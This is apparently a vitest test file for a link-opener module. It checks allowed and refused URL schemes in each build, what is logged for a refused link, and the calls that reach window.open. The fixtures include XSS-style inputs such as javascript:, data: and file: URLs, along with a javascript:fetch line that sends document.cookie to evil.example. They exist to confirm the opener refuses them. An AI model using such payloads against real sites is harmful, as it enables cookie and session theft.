/*
 * Checks which addresses pass the link opener in each build, what is logged of a refused one, and
 * what reaches `window.open`. Both `console.log` and `window.open` are replaced, so the tests read
 * the calls instead of their effects.
 */
import { beforeEach, describe, expect, it, vi } from 'vitest';
import { openableLink, openLink } from './linkOpener';

let lines: string[];
beforeEach(() => {
  lines = [];
  vi.spyOn(console, 'log').mockImplementation((line: string) => void lines.push(line));
});

describe('openableLink', () => {
  // The scheme is judged after URL parsing, which drops leading spaces and lowers the case: `
  // JavaScript:` is refused and `TEL:` passes. A relative path has no scheme to parse and is
  // refused.
  it.each([
    ['https://www.zemblosim.hk/tnc.html', 'development', true],
    ['https://www.zemblosim.hk/tnc.html', 'release', true],
    ['http://localhost:5173/tnc.html', 'development', true],
    ['http://localhost:5173/tnc.html', 'release', false],
    ['tel://18888', 'release', true],
    ['TEL:18888', 'release', true],
    ['javascript:alert(document.domain)', 'development', false],
    [' JavaScript:alert(1)', 'development', false],
    ['data:text/html,<script>alert(1)</script>', 'development', false],
    ['file:///etc/hosts', 'development', false],
    ['intent://scan/#Intent;scheme=zxing;end', 'development', false],
    ['/relative/page.html', 'development', false],
  ] as const)('%s in a %s build: %s', (url, build, allowed) => {
    expect(openableLink(url, build)).toBe(allowed ? url : null);
  });

  it('logs a refused link by its scheme only', () => {
    // Refused in both builds, so the default build does not matter here.
    openableLink('javascript:fetch("https://evil.example/?"+document.cookie)');
    expect(lines).toEqual(['Link refused: javascript:']);
  });
});

describe('openLink', () => {
  it('opens web pages without an opener, and ignores refused addresses', () => {
    // The refused address must leave no call behind: the list compared below holds the web page
    // alone.
    const open = vi.spyOn(window, 'open').mockImplementation(() => null);
    openLink('javascript:alert(1)');
    openLink('https://www.zemblosim.hk/tnc.html');
    expect(open.mock.calls).toEqual([['https://www.zemblosim.hk/tnc.html', '_blank', 'noopener']]);
  });
});
